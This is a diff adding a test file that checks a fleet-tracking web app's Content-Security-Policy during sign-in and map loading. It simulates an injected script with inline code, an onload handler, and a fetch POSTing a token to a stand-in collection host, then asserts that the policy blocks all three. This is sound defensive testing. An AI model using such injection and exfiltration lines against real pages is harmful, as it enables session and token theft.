@@ -1,0 +1,53 @@
+import { describe, expect, it } from 'vitest';
+import { closeOfflineNotice, DEMO, dismissAgreement, expectCleanConsole, markersOnMap, signIn, tokensSeen, withAppHarness } from './app';
+
+const harness = withAppHarness();
+
+// What the page's policy refuses is reported on the console; those lines are the point here.
+const isRefusal = (line: string) => line.includes('Content Security Policy');
+
+describe('the page’s Content-Security-Policy', () => {
+  it('lets the app sign in, draw the fleet and show pictures, and runs no injected script', async () => {
+    const opened = await harness.openPage();
+    const { page } = opened;
+    await page.evaluate(() => {
+      const refused: string[] = [];
+      Object.assign(window, { refused });
+      document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
+    });
+    await dismissAgreement(page);
+    await expect.poll(() => page.locator('.login-captcha-picture img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+    await signIn(page);
+    await closeOfflineNotice(page);
+    await expect.poll(() => markersOnMap(page)).toBeGreaterThan(0);
+    const pictureWidth = await page.evaluate(async () => {
+      const picture = new Image();
+      picture.src = '/ov/file-service/file/get?fileType=PICTURE&path=upload/ship/ship0001_1.png';
+      await picture.decode();
+      return picture.naturalWidth;
+    });
+    expect(pictureWidth).toBeGreaterThan(0);
+    expect(await page.evaluate(() => (window as unknown as { refused: string[] }).refused)).toEqual([]);
+
+    // What a script that got into the page would try: run inline code, or send the stored login elsewhere.
+    await page.evaluate(() => {
+      const script = document.createElement('script');
+      script.textContent = 'window.injected = "script";';
+      document.body.append(script);
+      document.body.insertAdjacentHTML('beforeend', '<img src="data:," onload="window.injected = \'handler\'">');
+    });
+    const sent = await page.evaluate(() =>
+      fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'token' }).then(
+        () => 'sent',
+        () => 'refused',
+      ),
+    );
+    await expect.poll(() => page.evaluate(() => (window as unknown as { refused: string[] }).refused)).toEqual(['script-src-elem', 'script-src-attr', 'connect-src']);
+    expect(await page.evaluate(() => (window as unknown as { injected?: string }).injected)).toBeUndefined();
+    expect(sent).toBe('refused');
+
+    const problems = opened.problems.filter((line) => !isRefusal(line));
+    await expectCleanConsole(page, { problems, consoleLines: opened.consoleLines }, [DEMO.password, ...(await tokensSeen(harness))]);
+    await opened.context.close();
+  });
+});
